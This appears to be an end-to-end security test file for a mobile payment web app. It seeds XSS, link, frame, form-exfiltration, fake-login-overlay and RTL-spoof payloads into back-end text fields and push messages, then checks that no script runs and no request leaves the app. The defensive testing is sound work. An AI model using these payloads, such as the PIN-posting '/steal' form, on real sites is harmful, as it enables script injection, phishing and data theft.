// Hostile text from the back-end, rendered in the real browser: each payload is written into
// every place where back-end text reaches the screen (agreements, notices, merchant names and
// descriptions, remarks, nicknames, bill fields, push titles and bodies), and each screen
// showing it is visited. Nothing may run (a canary and a dialog listener), no request may leave
// the app's origin, and no row may grow beyond the screen's width or scroll the page sideways.
// The payloads come in families, one journey file each, so that the families run side by side;
// each payload is a test of its own.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { DEMO_MERCHANT_USER_ID, DEMO_USER, DEMO_USER_ID, shownScreen, startJourney, type Journey } from './journey';
import type { SandboxState } from '../../sandbox/core/state';
import { noticesOf } from '../../sandbox/routes/home';
import { AGREEMENTS_TABLE } from '../../sandbox/routes/account';

// An address on this machine that no one serves: a request to it would be a leak, and it goes nowhere.
const ELSEWHERE = 'http://127.0.0.1:9';
const CANARY = 'window.__pwned=1';

type Payload = [name: string, text: (marker: string) => string];

/** Each payload carries its marker word, by which the rows showing it are found. */
export const PAYLOAD_FAMILIES = {
  // Markup that runs a script of its own.
  scripts: [
    ['img onerror', (m) => `<img src=x onerror="${CANARY}">${m}`],
    ['img onerror alert', (m) => `<img src=x onerror=alert(1)>${m}`],
    ['svg onload', (m) => `<svg onload="${CANARY}"><circle r=5></circle></svg>${m}`],
    ['svg script', (m) => `<svg><script>${CANARY}</script></svg>${m}`],
    ['mutation XSS', (m) => `<noscript><p title="</noscript><img src=x onerror=${CANARY}>">${m}</p></noscript>${m}`],
    ['script tag', (m) => `"><script>${CANARY}</script>${m}`],
    ['template braces', (m) => `{{constructor.constructor('${CANARY}')()}}${m}`],
  ],
  // Ways out of the app: links, frames, forms and redirects.
  exits: [
    ['javascript: link', (m) => `<a href="javascript:${CANARY}">${m}</a>`],
    ['data: link', (m) => `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+">${m}</a>`],
    ['vbscript: link', (m) => `<a href="vbscript:msgbox(1)">${m}</a>`],
    ['iframe srcdoc', (m) => `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>${m}`],
    ['form action', (m) => `<form action="${ELSEWHERE}/steal" method="post"><input name="pin" value="1"><button>${m}</button></form>`],
    ['meta refresh', (m) => `<meta http-equiv="refresh" content="0;url=${ELSEWHERE}/away">${m}`],
  ],
  // What reaches outside or over the app without running anything: files from elsewhere, an
  // overlay, a turned-around or endless line.
  looks: [
    ['outside picture and sound', (m) => `<img src="${ELSEWHERE}/track.png"><audio autoplay src="${ELSEWHERE}/a.mp3"></audio><span style="background:url(${ELSEWHERE}/bg.png)">${m}</span>`],
    ['full-screen overlay', (m) => `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">${m} 登录已过期 <a href="${ELSEWHERE}/login">重新登录</a></div>`],
    // Never closed: the override would run on into the text after it.
    ['RTL override', (m) => `${m} \u202Egnp.exe`],
    ['very long unbroken word', (m) => `${m}${'W'.repeat(400)}`],
  ],
} satisfies Record<string, Payload[]>;

export type PayloadFamily = keyof typeof PAYLOAD_FAMILIES;

/** Writes the payload into every place back-end text comes from, as the back office would. */
function seedHostile(state: SandboxState, text: string): number {
  let places = 0;
  const put = <T extends object>(record: T, fields: Array<keyof T>) => {
    for (const field of fields) {
      (record as Record<string, unknown>)[field as string] = text;
      places += 1;
    }
  };
  put(state.tables[AGREEMENTS_TABLE] as { yh: string; ys: string }, ['yh', 'ys']);
  for (const notice of noticesOf(state)) put(notice, ['title', 'content']);
  for (const merchant of state.merchants) put(merchant, ['mer_name', 'mer_desc', 'mer_activity_desc', 'address', 'category']);
  for (const user of state.users.filter((item) => item.id === DEMO_USER_ID || item.id === DEMO_MERCHANT_USER_ID)) put(user, ['nickname']);
  for (const entry of state.ledger.filter((item) => item.user_id === DEMO_USER_ID)) put(entry, ['remark', 'type_str', 'status_str']);
  for (const records of Object.values(state.records)) {
    for (const record of records.values()) {
      for (const field of ['remark', 'nickname', 'mer_name', 'bank_name', 'account_name'] as const) if (typeof record[field] === 'string') put(record, [field]);
    }
  }
  return places;
}

interface Findings {
  pwned: unknown;
  shown: number;
  broken: string[];
  pageScroll: boolean;
}

/** What the screen shows of the marker and whether anything ran or broke out of its row. */
function inspect(page: Page, marker: string): Promise<Findings> {
  return page.evaluate((word) => {
    const width = window.innerWidth;
    const clips = (element: Element) => getComputedStyle(element).overflowX !== 'visible';
    const hits = new Set<Element>();
    const walker = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) if (node.nodeValue?.includes(word) && node.parentElement) hits.add(node.parentElement);
    const broken: string[] = [];
    let shown = 0;
    for (const element of hits) {
      const box = element.getBoundingClientRect();
      if (box.width === 0 && box.height === 0) continue;
      shown += 1;
      const describe = `${element.tagName.toLowerCase()}.${[...element.classList].join('.')} (${Math.round(box.left)}–${Math.round(box.right)} px)`;
      // Wider than the screen, or out of it without a box of the app clipping it.
      let clipped = false;
      for (let parent = element.parentElement; parent && !clipped; parent = parent.parentElement) clipped = clips(parent);
      if (box.width > width + 1 || ((box.left < -1 || box.right > width + 1) && !clipped && !clips(element))) broken.push(describe);
      if (element.closest('.qnl-rich-text') && getComputedStyle(element).position === 'fixed') broken.push(`${describe} fixed over the app`);
      // The app's own text after it on the same line still reads left to right (a direction
      // override in the text does not run on into it).
      let block: Element | null = element;
      while (block && getComputedStyle(block).display.startsWith('inline')) block = block.parentElement;
      if (block && block !== element) {
        const after = document.createTreeWalker(block, NodeFilter.SHOW_TEXT);
        after.currentNode = element.lastChild ?? element;
        for (let next = after.nextNode(); next; next = after.nextNode()) {
          if (element.contains(next) || !next.nodeValue?.trim()) continue;
          const range = document.createRange();
          range.selectNodeContents(next);
          const nextBox = range.getBoundingClientRect();
          // Parts of it on the line of the text after it end before that text begins.
          const sameLine = [...element.getClientRects()].filter((part) => part.top < nextBox.bottom && part.bottom > nextBox.top);
          if (nextBox.width > 0 && sameLine.some((part) => part.right > nextBox.left + 1)) broken.push(`${describe}: the text after it is turned around`);
          break;
        }
      }
    }
    const root = document.scrollingElement ?? document.documentElement;
    return { pwned: (window as { __pwned?: unknown }).__pwned, shown, broken, pageScroll: root.scrollWidth > width + 1 };
  }, marker);
}

interface Visit {
  name: string;
  signedOut?: boolean;
  route: string;
  /** What the user does to see the text (opening a sheet, a row). */
  then?: (page: Page) => Promise<void>;
}

const VISITS: Visit[] = [
  {
    name: 'user agreement',
    signedOut: true,
    route: 'pages/login/index',
    then: async (page) => {
      await shownScreen(page, 'pages/login/index').locator('[data-user-agreement]').click();
      await page.locator('[data-agreement-sheet] .qnl-rich-text').waitFor();
    },
  },
  {
    name: 'privacy agreement',
    signedOut: true,
    route: 'pages/login/index',
    then: async (page) => {
      await shownScreen(page, 'pages/login/index').locator('[data-privacy-agreement]').click();
      await page.locator('[data-agreement-sheet] .qnl-rich-text').waitFor();
    },
  },
  { name: 'home', route: 'pages/index/index' },
  { name: 'notice list', route: 'pages/notice/index' },
  { name: 'notice detail', route: 'pages/notice/detail?id=1', then: (page) => page.locator('.qnl-rich-text').first().waitFor() },
  { name: 'merchant directory', route: 'pages/vip-store/index' },
  { name: 'store detail', route: 'pages/store-detail/index?id=1' },
  { name: 'pay merchant', route: 'pages/payment/pay-merchant?mer_id=1' },
  { name: 'mine tab', route: 'pages/mine/index' },
  { name: 'personal information', route: 'pages/mine/user-info' },
  { name: 'bill list', route: 'pages/bill/index' },
  {
    name: 'bill detail',
    route: 'pages/bill/index',
    then: async (page) => {
      await shownScreen(page, 'pages/bill/index').locator('.qnl-bill-row').first().click();
      await page.waitForFunction(() => location.hash.includes('pages/bill/detail'));
    },
  },
  {
    name: 'transfer payee',
    route: 'pages/withdraw/transfer-amount',
    then: async (page) => {
      const transfer = shownScreen(page, 'pages/withdraw/transfer-amount');
      await transfer.locator('[data-phone]').fill('87654321');
      await transfer.locator('[data-verify]').tap();
      await transfer.locator('[data-payee]').waitFor();
    },
  },
];

/** Screenshots kept of some payloads on some screens. */
const SHOTS: Record<string, [visit: string, name: string]> = {
  'very long unbroken word': ['store detail', 'hostile-long-word-store'],
  'full-screen overlay': ['notice detail', 'hostile-overlay-notice'],
  'RTL override': ['bill detail', 'hostile-rtl-bill-detail'],
};

/** One test per payload of the family, on a sandbox and two phones (signed in, signed out) of the file's own. */
export function describeHostileContent(family: PayloadFamily): void {
  const payloads: Payload[] = PAYLOAD_FAMILIES[family];
  let journey: Journey;
  let user: { page: Page; close(): Promise<void> };
  let guest: { page: Page; close(): Promise<void> };
  const dialogs: string[] = [];
  const elsewhere: string[] = [];
  const errors: string[] = [];
  let received = 0;
  let places = 0;
  let visits = 0;
  let findings = 0;

  beforeAll(async () => {
    journey = await startJourney();
    const phones = [await journey.newPhone({ token: await journey.tokenFor(DEMO_USER) }), await journey.newPhone()];
    [user, guest] = phones.map(({ page, context }) => ({ page, close: () => context.close() }));
    for (const { page } of phones) {
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      page.on('request', (request) => {
        const address = request.url();
        if (!address.startsWith(journey.baseUrl) && !/^(data|blob):/.test(address)) elsewhere.push(address);
      });
      page.on('pageerror', (error) => errors.push(error.message));
      page.on('console', (message) => {
        if (message.text().startsWith('[push] 收到')) received += 1;
      });
    }
  });
  afterAll(async () => {
    const tried = payloads.length * (places + 3);
    console.log(
      `[hostile content] ${family}: ${payloads.length} payloads × ${places + 3} places (${places} back-end fields, push title, body and voice link) = ${tried} placements, ${visits} screen visits: ${findings} findings`,
    );
    await user?.close();
    await guest?.close();
    await journey?.close();
  });

  describe(`hostile back-end text on every screen that shows it: ${family}`, () => {
    it.each(payloads.map(([name, payload], index) => ({ name, payload, marker: `Hx${family}${index}q` })))(
      '$name runs nothing, sends nothing elsewhere and breaks no row',
      async ({ name, payload, marker }) => {
        const state = journey.server.sandbox.state('prod');
        dialogs.length = 0;
        elsewhere.length = 0;
        errors.length = 0;
        const broken: string[] = [];
        places = seedHostile(state, payload(marker));
        for (const visit of VISITS) {
          const { page } = visit.signedOut ? guest : user;
          // A new query each time: the page loads afresh and asks for every text again.
          await page.goto(`${journey.baseUrl}/?visit=${visits}#/${visit.route}`);
          await shownScreen(page, visit.route.split('?')[0]).waitFor();
          await page.waitForLoadState('networkidle');
          await visit.then?.(page);
          // Links that are no web address are tapped too: none may run anything.
          for (const link of await page.locator('.qnl-rich-text a').all()) {
            const href = (await link.getAttribute('href')) ?? '';
            if (!/^(https?:|tel:|mailto:)/i.test(href) && (await link.isVisible())) await link.click();
          }
          const found = await inspect(page, marker);
          visits += 1;
          if (found.pwned !== undefined) broken.push(`${name} on ${visit.name}: a script ran`);
          if (found.pageScroll) broken.push(`${name} on ${visit.name}: the page scrolls sideways`);
          for (const row of found.broken) broken.push(`${name} on ${visit.name}: ${row}`);
          const shot = SHOTS[name];
          if (shot && shot[0] === visit.name) await journey.screenshot(page, shot[1]);
        }
        // Push titles and bodies, to the signed-in phone showing the home tab.
        const cid = () => state.users.find((item) => item.id === DEMO_USER_ID)?.cid ?? '';
        await expect.poll(cid).not.toBe('');
        const before = received;
        journey.server.sandbox.push('prod', DEMO_USER_ID, { type: 1, title: payload(marker), body: payload(marker), content: payload(marker), video: `${ELSEWHERE}/voice.wav` });
        // The push channel opens once the first screen is up; a message sent before waits for it.
        await expect.poll(() => received, { timeout: 10000 }).toBeGreaterThan(before);
        const afterPush = await inspect(user.page, marker);
        if (afterPush.pwned !== undefined) broken.push(`${name} in a push: a script ran`);
        visits += 1;
        findings += new Set(broken).size;
        for (const finding of new Set(broken)) console.log(`[hostile content] ${finding}`);
        expect(broken).toEqual([]);
        expect(dialogs).toEqual([]);
        expect(elsewhere).toEqual([]);
        expect(errors).toEqual([]);
      },
      60000,
    );
  });
}
